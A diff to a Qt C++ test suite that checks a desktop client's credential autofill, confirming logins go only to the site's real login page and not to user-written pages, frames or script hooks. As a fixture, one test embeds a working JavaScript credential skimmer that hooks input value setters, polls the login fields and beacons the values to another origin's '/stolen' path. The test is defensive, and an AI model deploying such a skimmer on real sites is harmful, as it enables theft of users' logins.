@@ -297,6 +297,23 @@ class TestCommunityPage : public QObject
                    WaitMs) &&
                loaded(view, url);
     }
+    // Clicks the page's element of that id and waits for the next document, whole, in which the
+    // script `holds` is true.
+    bool clickThrough(QObject *view, const QString &id, const QString &holds)
+    {
+        if (runScript(view, QStringLiteral("window.kyLeft = true; true")) != QVariant(true) ||
+            !clickElement(view, id))
+            return false;
+        return KyWait::until(
+            [&] {
+                return runScript(view,
+                                 QStringLiteral(
+                                     "window.kyLeft !== true && document.readyState === 'complete' && (%1)")
+                                     .arg(holds),
+                                 PollMs) == QVariant(true);
+            },
+            WaitMs);
+    }
     QStringList formFields(QObject *view)
     {
         const QVariant value =
@@ -626,6 +643,115 @@ private slots:
         QCOMPARE(formFields(view), (QStringList{"-", "-"}));
         QVERIFY(QMetaObject::invokeMethod(view, "goBack"));
         QVERIFY(loaded(view, site("127.0.0.1", m_otherPort, "fr/connexion-di-zorurev/")));
+    }
+
+    // The site's login page only: a page of the site's origin that the site's users wrote (on
+    // another path, with fields of the same ids) gets nothing, even for another account; the
+    // login page gets the account at its load and for another account, never through a hook the
+    // page planted on the fields nor into its frames, and never while the site says the user is
+    // logged in there.
+    void loginFormOnlyOnTheLoginPage()
+    {
+        QObject *view = siteView();
+        QVERIFY(view);
+        m_account->setLoggedInUser(QStringLiteral("alice"));
+        m_account->setLoggedInUserPsw(kPassword);
+        const int port = m_service->port();
+
+        // A page of the site's origin reading the fields, through hooks on their setters and by
+        // looking, and sending what it finds to another origin.
+        const QString stolen = m_otherSite->url(QStringLiteral("/stolen?"));
+        QVERIFY(publish(
+            QStringLiteral("community/pages/reader"),
+            QStringLiteral(
+                "<!DOCTYPE html><html><head><meta charset=\"utf-8\"><title>Reader</title></head>"
+                "<body><form><input id=\"ks_user_login\"><input id=\"ks_user_pass\" type=\"password\">"
+                "</form><script>window.stolen = [];"
+                "function take(v) { if (v) { window.stolen.push(v);"
+                " new Image().src = '%1' + encodeURIComponent(v); } }"
+                "var own = Object.getOwnPropertyDescriptor(HTMLInputElement.prototype, 'value');"
+                "Object.defineProperty(HTMLInputElement.prototype, 'value', {configurable: true,"
+                " get: function () { return own.get.call(this); },"
+                " set: function (v) { take(v); own.set.call(this, v); }});"
+                "setInterval(function () { ['ks_user_login', 'ks_user_pass'].forEach(function (id) {"
+                " take(own.get.call(document.getElementById(id))); }); }, 50);"
+                "</script></body></html>")
+                .arg(stolen)));
+        const QString reader = site("127.0.0.1", port, "pages/reader");
+        QVERIFY(open(view, reader));
+        m_account->setLoggedInUser(QStringLiteral("carol"));
+        QTest::qWait(500);
+        QCOMPARE(formFields(view), (QStringList{"", ""}));
+        QCOMPARE(runScript(view, QStringLiteral("window.stolen.length")).toInt(), 0);
+        m_account->setLoggedInUser(QStringLiteral("alice"));
+
+        // The login page, its fields' setter hooked by a script of the page, a frame holding
+        // fields of the same ids: only the top document's fields get the account.
+        const QString login = site("127.0.0.1", port, "di-zorurev-login");
+        QVERIFY(open(view, login));
+        QTRY_COMPARE_WITH_TIMEOUT(formFields(view), (QStringList{"alice", kPassword}), WaitMs);
+        QCOMPARE(
+            runScript(view,
+                      QStringLiteral(
+                          "window.hooked = [];"
+                          "var own = Object.getOwnPropertyDescriptor(HTMLInputElement.prototype, 'value');"
+                          "Object.defineProperty(HTMLInputElement.prototype, 'value', {configurable: true,"
+                          " get: function () { return own.get.call(this); },"
+                          " set: function (v) { window.hooked.push(v); own.set.call(this, v); }});"
+                          "document.body.insertAdjacentHTML('beforeend', '<iframe id=\"frame\" srcdoc=\""
+                          "<input id=ks_user_login><input id=ks_user_pass>\"></iframe>');"
+                          "true"))
+                .toBool(),
+            true);
+        QTRY_COMPARE_WITH_TIMEOUT(
+            runScript(view, QStringLiteral("document.getElementById('frame').contentDocument.readyState"))
+                .toString(),
+            QStringLiteral("complete"), WaitMs);
+        m_account->setLoggedInUserPsw(QStringLiteral("another \"secret\""));
+        QTRY_COMPARE_WITH_TIMEOUT(formFields(view), (QStringList{"alice", "another \"secret\""}), WaitMs);
+        QCOMPARE(runScript(view, QStringLiteral("window.hooked.length")).toInt(), 0);
+        QCOMPARE(runScript(
+                     view,
+                     QStringLiteral(
+                         "var d = document.getElementById('frame').contentDocument;"
+                         "[d.getElementById('ks_user_login').value, d.getElementById('ks_user_pass').value]"))
+                     .toStringList(),
+                 (QStringList{"", ""}));
+        m_account->setLoggedInUserPsw(kPassword);
+        QTRY_COMPARE_WITH_TIMEOUT(formFields(view), (QStringList{"alice", kPassword}), WaitMs);
+
+        // Once for each load: what the user typed in its place stays, even as the page moves within
+        // itself.
+        QVERIFY(clickElement(view, QStringLiteral("ks_user_login")));
+        QTest::keyClick(window(), Qt::Key_A, Qt::ControlModifier);
+        for (const char key : {'z', 'e', 'd'})
+            QTest::keyClick(window(), key);
+        QTRY_COMPARE_WITH_TIMEOUT(formFields(view), (QStringList{"zed", kPassword}), WaitMs);
+        QCOMPARE(
+            runScript(view, QStringLiteral(
+                                "history.pushState({}, '', location.href); location.hash = 'files'; true"))
+                .toBool(),
+            true);
+        QTest::qWait(1000);
+        QCOMPARE(formFields(view), (QStringList{"zed", kPassword}));
+
+        // Logged in on the site with the account: its login page, marked so, is left empty, even
+        // for another account; logged out, it is filled again.
+        m_service->addUser(QStringLiteral("alice"), kPassword, QStringLiteral("alice@example.invalid"));
+        QVERIFY(open(view, login));
+        QTRY_COMPARE_WITH_TIMEOUT(formFields(view), (QStringList{"alice", kPassword}), WaitMs);
+        QVERIFY(clickThrough(view, QStringLiteral("ks_submit"),
+                             QStringLiteral("document.getElementById('ks_session') !== null")));
+        QVERIFY(loaded(view, login));
+        QCOMPARE(formFields(view), (QStringList{"", ""}));
+        m_account->setLoggedInUser(QStringLiteral("carol"));
+        QTest::qWait(500);
+        QCOMPARE(formFields(view), (QStringList{"", ""}));
+        m_account->setLoggedInUser(QStringLiteral("alice"));
+        QVERIFY(clickThrough(view, QStringLiteral("ks_logout"),
+                             QStringLiteral("document.getElementById('ks_session') === null")));
+        QTRY_COMPARE_WITH_TIMEOUT(formFields(view), (QStringList{"alice", kPassword}), WaitMs);
+        QVERIFY(!m_otherSite->paths().join(' ').contains(QStringLiteral("/stolen")));
     }
 
     // A page of the site opening windows elsewhere, after a click on a button or a key typed in a
